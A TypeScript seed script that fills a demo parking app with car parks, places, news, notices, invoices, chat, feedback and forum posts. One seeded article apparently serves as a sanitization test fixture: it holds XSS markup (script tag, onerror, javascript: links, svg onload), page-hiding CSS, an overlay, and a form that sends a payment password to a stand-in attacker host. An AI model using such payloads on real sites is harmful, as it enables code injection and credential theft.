// Demo content: home slides, news, the service desk, car parks and places in
// Beijing (around the map's fallback point) and Hangzhou, notices, invoice
// titles and records, a chat history, feedback and forum posts.
import type { Db } from '../db.ts'
import type { ServerSettings } from '../settings.ts'
import { setVersion } from '../repos/content.ts'
import {
  addArticle,
  addCarPark,
  addComment,
  addDesk,
  addForumMember,
  addLikeOf,
  addPastFeedback,
  addPastInvoice,
  addPastMessage,
  addPastNotice,
  addPlace,
  addSlide,
  oldestPaidOrders,
  type DemoFeedback,
} from '../repos/demoContent.ts'
import { insertTitle } from '../repos/invoices.ts'
import { insertPost } from '../repos/forum.ts'
import { findUserByMobile } from '../repos/users.ts'

/**
 * Ages are in milliseconds and are subtracted from the single now passed to seedContent, so the
 * demo data keeps its spacing whenever it is seeded.
 */
const MIN = 60_000
const HOUR = 60 * MIN
const DAY = 24 * HOUR

/**
 * Coordinates are in degrees. The name is also copied into the city field of each car park and
 * place, so it has to be spelled the way city filters expect it.
 */
export interface City {
  name: string
  lng: number
  lat: number
}
/** The map's fallback point, and the second city's centre (BD-09). */
export const beijing: City = { name: '北京市', lng: 116.403981, lat: 39.927994 }
export const hangzhou: City = { name: '杭州市', lng: 120.219375, lat: 30.259244 }

/** A point `east` and `north` metres from the city's centre, to six decimals. */
export function at(c: City, east: number, north: number): { lng: number; lat: number } {
  // A degree of latitude is about 111,320 metres, so 300 metres north adds roughly 0.0027 degrees.
  const lat = c.lat + north / 111_320
  // Degrees of longitude narrow with the cosine of the latitude, which Math.cos wants in radians.
  // At Beijing one degree is about 85,400 metres, so 1700 metres east adds about 0.0199. This flat
  // approximation suits offsets of a few kilometres, not long distances.
  const lng = c.lng + east / (111_320 * Math.cos((c.lat * Math.PI) / 180))
  // toFixed returns a string, hence the Number around it. Six decimals are about a tenth of a
  // metre.
  return { lng: Number(lng.toFixed(6)), lat: Number(lat.toFixed(6)) }
}

// name, address, east, north, kind, price (cents/hour), appoint, total, free
type ParkSeed = [string, string, number, number, 1 | 2 | 3, number, 0 | 1, number, number]
/**
 * Positions are metres from the city's centre, negative for west and south, so moving a centre
 * moves its whole list. A price of 600 is 6 yuan an hour. Kinds 2 and 3 carry 0 for both total and
 * free; kind 1 has real counts, with free below total. The first Hangzhou name also equals a
 * seeded parking device's name, so renaming it here alone would part the two.
 */
const parks: [City, ParkSeed[]][] = [
  [
    beijing,
    [
      // names of the first three match the parking devices, so their stays count
      ['岚舟智慧停车场（东四店）', '东城区东四北大街107号', 1700, 300, 1, 600, 1, 120, 38],
      ['王府井商业中心停车场', '东城区王府井大街255号', 1200, -1100, 1, 1000, 1, 400, 86],
      ['朝阳门内大街路侧停车', '东城区朝阳门内大街南侧', 2300, -150, 1, 500, 0, 30, 7],
      ['地安门外大街停车场', '西城区地安门外大街36号', -700, 900, 1, 600, 0, 80, 12],
      ['景山公园东门公共停车场', '东城区景山东街', 350, 150, 2, 400, 0, 0, 0],
      ['北河沿大街公共停车场', '东城区北河沿大街甲8号', 900, -500, 2, 300, 0, 0, 0],
      ['北海公园北门停车场', '西城区地安门西大街', -1300, 500, 2, 500, 1, 0, 0],
      ['美术馆立体停车楼', '东城区五四大街1号旁', 1000, 150, 3, 800, 1, 0, 0],
      ['南锣鼓巷立体停车库', '东城区南锣鼓巷北口', 300, 1500, 3, 700, 0, 0, 0],
      ['望京商务区地下停车场', '朝阳区望京街10号', 9800, 7600, 1, 800, 1, 600, 140],
    ],
  ],
  [
    hangzhou,
    [
      ['钱江新城路侧停车', '上城区富春路东侧', 300, -200, 1, 500, 0, 40, 11],
      ['钱江新城立体停车库', '上城区新业路228号', -600, 400, 3, 1000, 1, 0, 0],
      ['市民中心公共停车场', '上城区市民街200号', 800, 600, 2, 400, 0, 0, 0],
      ['城星路地面停车场', '上城区城星路89号', -200, -900, 1, 600, 1, 60, 23],
    ],
  ],
]

// category (0 charging, 1–8 the place kinds), name, address, east, north, phone
// (made-up numbers: no local number starts with 0)
type PlaceSeed = [number, string, string, number, number, string | null]
/**
 * Phones are strings so that the leading zero survives, and null marks a place without one.
 * Hangzhou has entries for categories 0, 1, 6 and 8 only, so its other categories come out empty.
 */
const places: [City, PlaceSeed[]][] = [
  [
    beijing,
    [
      [0, '岚舟超级充电站（东四）', '东城区东四北大街109号', 1650, 350, null],
      [0, '美术馆后街充电站', '东城区美术馆后街22号', 800, 600, null],
      [0, '王府井地下充电站', '东城区王府井大街地下二层', 1250, -1000, null],
      [1, '东四加油站', '东城区东四北大街88号', 1500, -300, '01000000001'],
      [1, '地安门加油站', '西城区地安门外大街12号', -900, 1100, null],
      [2, '快修快保汽车维修中心', '东城区北新桥三条5号', 2100, 1300, '01000000002'],
      [2, '老北京汽修厂', '东城区交道口南大街40号', 600, 1900, null],
      [3, '晶亮汽车美容', '东城区东四十条18号', 2000, 900, '01000000003'],
      [3, '净车坊洗车美容', '西城区鼓楼西大街9号', -1000, 1800, '01000000004'],
      [4, '岚舟汽车用品商城', '东城区东直门南大街1号', 2600, 700, '01000000005'],
      [5, '共享汽车取还点（东四）', '东城区东四北大街停车场B1', 1720, 320, '01000000006'],
      [5, '共享汽车取还点（王府井）', '东城区王府井大街255号P2', 1210, -1090, '01000000007'],
      [6, '东四快捷酒店', '东城区东四北大街200号', 1800, 600, '01000000008'],
      [6, '景山花园宾馆', '东城区景山后街6号', 100, 700, null],
      [7, '东单综合医院', '东城区东单北大街1号', 1600, -1800, '01000000009'],
      [7, '东城区第一人民医院', '东城区交道口东大街', 1100, 1700, null],
      [8, '景山东街公共厕所', '东城区景山东街12号旁', 420, 60, null],
      [8, '东四地铁站公共厕所', '东城区东四西大街路北', 1500, 0, null],
    ],
  ],
  [
    hangzhou,
    [
      [0, '钱江新城充电站', '上城区富春路188号', 250, -150, null],
      [1, '钱江新城加油站', '上城区之江路1号', 700, -1200, '057100000001'],
      [6, '钱江新城宾馆', '上城区民心路100号', -300, 300, '057100000002'],
      [8, '市民中心公共厕所', '上城区市民街旁', 760, 580, null],
    ],
  ],
]

/**
 * Title, picture name and paragraphs. The picture is a bare name because seedContent and
 * articleBody each add the /img/ folder and the .svg ending. The first paragraph becomes the bold
 * lead. Order matters too: the position in this list sets the article's age, newest first.
 */
const articles: [string, string, string[]][] = [
  [
    '岚舟停车上线“免密支付”，离场缴费更快捷',
    'news1',
    ['开启免密支付后，余额充足时缴费无需再输入支付密码。', '您可在“我的—支付设置”中随时开启或关闭。'],
  ],
  [
    '春节假期东城区停车场开放时间调整通知',
    'news2',
    ['春节期间部分停车场营业时间有所调整，请以现场公告为准。', '节假日期间路侧停车免费时段延长至30分钟。'],
  ],
  [
    '充电桩地图上线：附近充电站一键导航',
    'news3',
    ['首页“充电桩”可查看附近充电站位置。', '点击标记后选择导航应用即可出发。'],
  ],
  [
    '如何申请电子发票？三步完成',
    'news4',
    ['进入“发票”页，勾选已支付的订单。', '选择发票抬头并填写邮箱，提交后两个工作日内发送。'],
  ],
  ['路侧停车收费标准说明', 'news1', ['白天时段按小时计费，首15分钟免费。', '夜间时段按次收费，详见各停车场价目表。']],
  ['绑定车牌后自动识别入场', 'news2', ['在“我的车辆”中绑定车牌，入场时自动生成停车订单。', '每个账号最多绑定两辆车。']],
  ['岚舟停车会员福利升级', 'news3', ['会员可享受停车券、洗车优惠等福利。', '更多权益敬请期待。']],
  ['雨雪天气停车安全提示', 'news4', ['雨雪天气请减速慢行，注意停车场坡道防滑。', '请勿将贵重物品留在车内。']],
  [
    '王府井商业中心停车场支持预约车位',
    'news1',
    ['在停车地图中选择停车场，点击“预 约”即可导航前往。', '预约车位保留30分钟。'],
  ],
  ['关于账户安全的温馨提示', 'news2', ['请勿向他人透露验证码和支付密码。', '岚舟客服不会以任何理由索要您的密码。']],
  ['钱江新城停车场接入岚舟停车', 'news3', ['杭州钱江新城多个停车场已支持岚舟停车缴费。', '欢迎杭州车主体验。']],
  ['扫码缴费使用指南', 'news4', ['对准车位设备上的二维码扫描，即可查看订单并缴费。', '支付成功后地锁自动降下。']],
]

const HELP_LINK = '<p>更多问题请查看 <a href="https://www.lanzhou.example/help">岚舟停车帮助中心</a>。</p>'

/** A picture, a heading over the first paragraph, the rest, and the help link. */
function articleBody(picture: string, paragraphs: string[]): string {
  // The default keeps an empty list from printing "undefined" as the lead. Paragraphs go in
  // without escaping, so the texts in articles must already be valid HTML; a bare < or & would be
  // read as markup.
  const [lead = '', ...rest] = paragraphs
  return [
    `<p><img src="/img/${picture}.svg" alt=""></p>`,
    `<h3>要点</h3>`,
    `<p><strong>${lead}</strong></p>`,
    ...rest.map((p) => `<p>${p}</p>`),
    HELP_LINK,
  ].join('\n')
}

/**
 * Markup an editor might paste from elsewhere: every piece would run code,
 * leave the article or hide the page if shown as it is.
 */
export const HOSTILE_TITLE = '转载文章排版说明'
/**
 * The script, image, link, frame and svg pieces each store their own word in window.__hostile, so
 * its value tells which one ran. The image depends on its file failing to load, and the link on a
 * click. The style, form and overlay set nothing and can only be noticed on the page itself. This
 * body goes to addArticle directly, without articleBody's picture and help link.
 */
const hostileBody = [
  '<h3>转载内容的显示</h3>',
  '<p>本文转载自外部网站，正文中的脚本和表单不会显示。</p>',
  '<script>window.__hostile = "script"</script>',
  '<img src="/img/missing.png" onerror="window.__hostile = \'img\'">',
  '<p><a href="javascript:window.__hostile = \'link\'">查看原文</a></p>',
  '<iframe src="javascript:parent.__hostile = \'frame\'"></iframe>',
  '<svg onload="window.__hostile = \'svg\'"><circle r="4"></circle></svg>',
  '<style>body { display: none !important; }</style>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="请输入支付密码"><button>提交</button></form>',
  '<div style="position: fixed; inset: 0; background: #fff; z-index: 9999">遮罩</div>',
  '<p>以上内容已按平台规范处理。</p>',
].join('\n')

/**
 * Accounts and their stays have to be seeded first: the drivers are looked up by mobile number and
 * the invoices are drawn from paid orders. Shared content comes before that lookup, so it is
 * written even when the demo driver is absent.
 */
export async function seedContent(db: Db, now: number, s: ServerSettings): Promise<void> {
  await setVersion(db, { platform: 'android', version: s.appVersion, url: s.androidDownloadUrl })
  await setVersion(db, { platform: 'ios', version: s.appVersion, url: s.iosDownloadUrl })

  for (const [i, name] of ['banner1', 'banner2', 'banner3'].entries()) await addSlide(db, `/img/${name}.svg`, '', i)

  // One day apart, starting a day ago: index 0 is 1 day old and the last of the twelve is 12 days
  // old. Distinct times keep a list sorted by date in the order written above.
  for (const [i, [title, picture, paragraphs]] of articles.entries()) {
    await addArticle(db, title, `/img/${picture}.svg`, articleBody(picture, paragraphs), now - (i + 1) * DAY)
  }
  // One day beyond the last regular article, 13 days with the present twelve, which leaves this
  // one the oldest.
  await addArticle(db, HOSTILE_TITLE, '/img/news2.svg', hostileBody, now - (articles.length + 1) * DAY)

  // seedChat addresses its messages to desk 1, so this number and its deskId have to change
  // together.
  await addDesk(db, 1, '岚舟客服', '/img/kefu.png', '400-000-0000')

  for (const [city, rows] of parks)
    for (const [name, address, east, north, kind, priceCents, appoint, total, free] of rows) {
      // The offsets become lng and lat here, and the spread below puts both into the row.
      const p = at(city, east, north)
      await addCarPark(db, { name, address, city: city.name, ...p, kind, priceCents, appoint, total, free })
    }
  for (const [city, rows] of places)
    for (const [category, name, address, east, north, phone] of rows) {
      await addPlace(db, { category, name, address, city: city.name, ...at(city, east, north), phone })
    }

  const demo = (await findUserByMobile(db, s.demoMobile))?.id ?? null
  // The number repeats the literal used when the second driver's account is seeded. If they
  // differ, other is null: the second driver's notice and feedback are left out, and a forum
  // member writes the posts instead.
  const other = (await findUserByMobile(db, '13900139000'))?.id ?? null
  // Everything below belongs to the demo driver, so without that account there is nothing to
  // attach it to.
  if (demo === null) return
  await seedNotices(db, demo, other, now)
  await seedInvoices(db, demo, now)
  await seedChat(db, demo, now)
  await seedFeedback(db, demo, other, now)
  await seedForum(db, demo, other, now)
}

async function seedNotices(db: Db, demo: number, other: number | null, now: number): Promise<void> {
  // Type, text, control and age. Rows need not be in date order, since each time is computed from
  // its own age. Among the type 2 rows, those asking for agreement have control 0, while the one
  // with control 1 only states a change.
  const rows: [number, string, number, number][] = [
    [0, '欢迎使用岚舟停车！绑定车牌后即可享受无感停车缴费。', 0, 20 * DAY],
    [1, '您预约的王府井商业中心停车场车位已保留至今日18:00，请按时到达。', 0, 6 * DAY],
    [2, '因道路施工，朝阳门内大街路侧停车位将调整至北侧，收费标准不变，是否同意调整？', 0, 3 * DAY],
    [0, '系统将于本周六凌晨2:00至4:00进行维护，期间暂停缴费服务。', 0, 2 * DAY],
    [2, '您的月卡车位由B1-023调整为B1-024，是否同意调整？', 0, DAY],
    [2, '您预约的车位时段由14:00调整为15:00。', 1, 10 * DAY],
    [1, '您已成功预约岚舟智慧停车场（东四店）车位。', 0, 2 * HOUR],
  ]
  for (const [type, content, control, ago] of rows) {
    await addPastNotice(db, { userId: demo, type, content, control }, now - ago)
  }
  // A single notice under another user id makes a missing user filter visible: it must not turn up
  // in the demo driver's list.
  if (other !== null) {
    await addPastNotice(
      db,
      { userId: other, type: 2, content: '您的车位将调整至P2-120，是否同意调整？', control: 0 },
      now - DAY,
    )
  }
}

async function seedInvoices(db: Db, demo: number, now: number): Promise<void> {
  // The returned id links the invoice records below to this title. Their name and taxpayer number
  // are written out again rather than read from it, so an edit here needs the same edit there.
  const company = await insertTitle(
    db,
    demo,
    {
      type: 1,
      name: '北京岚舟示例科技有限公司',
      taxpayer: '91110101MA00000000',
      address: '北京市东城区东四北大街107号',
      phone: '01000000010',
      bankname: '示例银行东四支行',
      banknum: '6200000000000000',
    },
    now - 40 * DAY,
  )
  // A type 2 title fills only the name and leaves the rest as empty strings, not null. Its id is
  // dropped because no record refers to it.
  await insertTitle(
    db,
    demo,
    { type: 2, name: '岚舟用户', taxpayer: '', address: '', phone: '', bankname: '', banknum: '' },
    now - 30 * DAY,
  )
  // the two oldest paid orders get a record each; the rest stay invoiceable
  for (const [i, o] of (await oldestPaidOrders(db, demo, 2)).entries()) {
    // The older order gives a finished record with status 2 and an issue time, the other a waiting
    // one with status 1 and null. With fewer than two paid orders the loop simply makes fewer
    // records.
    const issued = i === 0
    const created = now - (20 - i * 10) * DAY
    await addPastInvoice(
      db,
      {
        userId: demo,
        titleId: company,
        type: 1,
        name: '北京岚舟示例科技有限公司',
        taxpayer: '91110101MA00000000',
        email: 'demo@lanzhou.example',
        amountCents: o.cents,
        status: issued ? 2 : 1,
        issuedAt: issued ? created + 2 * DAY : null,
        orderIds: [o.id],
      },
      created,
    )
  }
}

async function seedChat(db: Db, demo: number, now: number): Promise<void> {
  // five conversations of the demo driver with the desk over a month (1: the desk speaks)
  const conversations: { ago: number; talk: [number, string][] }[] = [
    {
      ago: 30 * DAY,
      talk: [
        [0, '你好，请问停车费可以开发票吗？'],
        [1, '您好，可以的。在“发票”页勾选已支付的订单即可申请电子发票。'],
        [0, '发票多久能收到？'],
        [1, '一般两个工作日内发送到您填写的邮箱。'],
        [0, '好的，谢谢'],
        [1, '不客气，祝您出行愉快！'],
      ],
    },
    {
      ago: 12 * DAY,
      talk: [
        [0, '东四店B1-024的车位锁付完钱没降下来'],
        [1, '很抱歉给您带来不便，请问订单是刚刚支付的吗？'],
        [0, '对，两分钟前用余额付的'],
        [1, '已为您远程降锁，请稍等十秒左右再挪车。'],
        [0, '降下来了'],
        [1, '好的，以后遇到同样情况也可以在这里联系我们。'],
        [0, '收到'],
      ],
    },
    {
      ago: 2 * DAY,
      talk: [
        [0, '我换了新车，车牌怎么改？'],
        [1, '在“我的-车辆管理”里删除旧车辆，再添加新车牌并上传行驶证即可。'],
        [0, '审核要多久？'],
        [1, '工作时间内一般一小时内完成，审核结果会通过消息通知您。'],
        [0, '明白了'],
      ],
    },
    {
      ago: DAY,
      talk: [
        [0, '昨天的停车费好像扣了两次'],
        [1, '我查一下，请稍等。'],
        [1, '只有一笔成功扣款，另一笔是未完成的支付，没有扣到钱，您可以在“余额流水”里核对。'],
        [0, '看到了，只有一笔'],
        [1, '是的，如有其他疑问随时联系我们。'],
        [0, '谢谢'],
      ],
    },
    {
      ago: 3 * HOUR,
      talk: [
        [0, '王府井商业中心停车场晚上怎么收费？'],
        [1, '该停车场全天每小时5元，单次最高50元，前15分钟免费。'],
        [0, '可以包月吗？'],
        [1, '目前暂不支持包月，后续上线会第一时间通知您。'],
        [0, '好的'],
        [1, '祝您停车愉快！'],
      ],
    },
  ]
  // earlier conversations first, so that older messages can be pulled in
  for (const { ago, talk } of conversations) {
    // The index restarts at 0 with each conversation, and both the time marker and the minute
    // offset rest on that.
    for (const [i, [fromDesk, content]] of talk.entries()) {
      // Only the opening message of a conversation carries the time marker, so the
      // minute-by-minute replies do not repeat it.
      const showTime = i === 0 ? 1 : 0
      // The age dates the first message and each later one follows a minute after: six messages
      // from 3 hours ago end 2 hours 55 minutes ago. A conversation with more messages than its
      // age has minutes would run into the future.
      await addPastMessage(db, { userId: demo, deskId: 1, fromDesk, content, showTime }, now - ago + i * MIN)
    }
  }
}

async function seedFeedback(db: Db, demo: number, other: number | null, now: number): Promise<void> {
  // Spread into the entries still waiting for an answer, so status, reply and reply time stay
  // consistent. Answered entries use status 2 and give all three themselves.
  const open = { status: 1, reply: '', repliedAt: null }
  // Each entry is paired with its creation time. Answered ones have a reply time one day later, as
  // in 10 and 9 days ago. Pictures are a JSON array held as text, so none is '[]' and not an empty
  // string.
  const rows: [DemoFeedback, number][] = [
    [
      {
        userId: demo,
        type: 1,
        content: '希望地图上能显示停车场的营业时间。',
        name: '王先生',
        phone: '',
        pictures: '[]',
        status: 2,
        reply: '感谢您的建议，我们已在规划中，敬请期待。',
        repliedAt: now - 9 * DAY,
      },
      now - 10 * DAY,
    ],
    [
      {
        userId: demo,
        type: 1,
        content: '充电桩页面能否筛选快充和慢充？',
        name: '王先生',
        phone: '13800138000',
        pictures: '["/img/post4.svg"]',
        ...open,
      },
      now - 2 * DAY,
    ],
    [
      {
        userId: demo,
        type: 2,
        content: '东四店出口道闸抬杆太慢，排队很久。',
        name: '王先生',
        phone: '13800138000',
        pictures: '["/img/post1.svg"]',
        status: 2,
        reply: '非常抱歉给您带来不便，我们已安排检修道闸。',
        repliedAt: now - 4 * DAY,
      },
      now - 5 * DAY,
    ],
    [
      {
        userId: demo,
        type: 2,
        content: '路侧停车计费时间和实际不符。',
        name: '王先生',
        phone: '13800138000',
        pictures: '[]',
        ...open,
      },
      now - DAY,
    ],
  ]
  // Added only when the second driver exists, because the entry needs a real user id; the demo
  // driver's entries do not depend on it.
  if (other !== null) {
    rows.push([
      { userId: other, type: 1, content: '这是另一位车主的反馈。', name: '李女士', phone: '', pictures: '[]', ...open },
      now - DAY,
    ])
  }
  // Inside this loop at is the creation time and hides the coordinate function of the same name.
  for (const [f, at] of rows) await addPastFeedback(db, f, at)
}

async function seedForum(db: Db, demo: number, other: number | null, now: number): Promise<void> {
  const li = await addForumMember(db, '车友小李', '/img/avatar2.png', now - 60 * DAY)
  const zhao = await addForumMember(db, '停车达人老赵', '/img/avatar3.png', now - 50 * DAY)
  // Falling back to a forum member keeps the number and order of posts unchanged without the
  // second driver, which the index lookups further down rely on.
  const friend = other ?? li
  // Turns picture numbers into paths: pics(2, 3) gives /img/post2.svg and /img/post3.svg.
  const pics = (...n: number[]) => n.map((i) => `/img/post${i}.svg`)
  // Author, text, pictures, time and audit state. The two posts with audit 0 receive no comments
  // or likes below. Six generated posts, 20 to 25 days old, alternate between zhao and li,
  // beginning with zhao. They are the oldest but stand last, so the written posts keep positions 0
  // to 7; new entries belong after those for the same reason.
  const written: [number, string, string[], number, number][] = [
    [li, '今天在东四店停车，扫码缴费真方便，出场不用排队！', pics(1), now - 8 * DAY, 1],
    [zhao, '分享一个小技巧：开启免密支付以后，离场时自动扣费，再也不用找手机了。', [], now - 7 * DAY, 1],
    [friend, '傍晚的钱江新城，停好车去江边散步。', pics(2, 3), now - 5 * DAY, 1],
    [demo, '新开的充电站位置很好找，充电半小时就够了。', pics(4), now - 3 * DAY, 1],
    [li, '王府井停车场周末车位紧张，建议提前预约。', [], now - 2 * DAY, 1],
    [zhao, '有没有人知道附近哪里洗车便宜？', [], now - DAY, 1],
    [demo, '求推荐东城区夜间停车便宜的地方。', [], now - 3 * HOUR, 0],
    [friend, '这条帖子还在审核中，别人看不到。', [], now - 2 * HOUR, 0],
    ...Array.from({ length: 6 }, (_, i): [number, string, string[], number, number] => [
      i % 2 ? li : zhao,
      `早高峰停车经验第${i + 1}条：提前十分钟出门，车位好找很多。`,
      [],
      now - (20 + i) * DAY,
      1,
    ]),
  ]
  // Ids are collected in the order of written, so posts[2] is the id of its third entry. Comments
  // and likes find their post by this position.
  const posts: number[] = []
  for (const [author, text, pictures, at, audit] of written)
    posts.push(await insertPost(db, author, text, pictures, at, audit))
  // The fallback to 0 satisfies the type of an indexed read; the list has fourteen posts, so it is
  // not used.
  const first = posts[0] ?? 0
  // A comment on the post itself passes the post's id twice. A reply passes the id of the comment
  // it answers and then the post's, which is why c1 and c2 are kept. Times follow the thread: the
  // post is 8 days old, this comment 7, and its reply an hour younger.
  const c1 = await addComment(db, demo, first, first, '同感，东四店的出口很顺畅。', now - 7 * DAY)
  await addComment(db, li, c1, first, '是的，以后常去。', now - 7 * DAY + HOUR)
  const c2 = await addComment(db, zhao, first, first, '请问那里晚上收费贵吗？', now - 6 * DAY)
  await addComment(db, demo, c2, first, '夜间按次收费，不贵。', now - 6 * DAY + HOUR)
  // The second post is 7 days old, so a comment from 6 days ago still comes after it.
  await addComment(db, demo, posts[1] ?? 0, posts[1] ?? 0, '已经开启了，确实方便。', now - 6 * DAY)
  // Pairs of post and user. Each pair occurs once, and nobody likes a post of their own. The
  // constant assertion keeps every pair a two-element tuple, so p and u have separate types.
  for (const [p, u] of [
    [posts[0], demo],
    [posts[0], zhao],
    [posts[1], li],
    [posts[2], demo],
    [posts[3], li],
    [posts[3], zhao],
  ] as const)
    await addLikeOf(db, p ?? 0, u)
}
